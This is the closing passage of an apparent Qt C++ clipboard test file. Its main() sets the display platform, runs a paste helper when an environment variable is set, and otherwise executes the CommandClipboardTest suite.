    if (!qEnvironmentVariableIsEmpty("DISPLAY"))
        qputenv("QT_QPA_PLATFORM", "xcb");
    QApplication app(argc, argv);
    // Read after the application object exists, since the helper needs it for its window and the
    // clipboard too.
    const QString profile = qEnvironmentVariable("CORVASO_PASTE_PROFILE");
    if (!profile.isEmpty())
        return pasteHelper(profile);
    CommandClipboardTest test;
    QTEST_SET_MAIN_SOURCE_PATH
    return QTest::qExec(&test, argc, argv);
}

#include "tst_command_clipboard.moc"
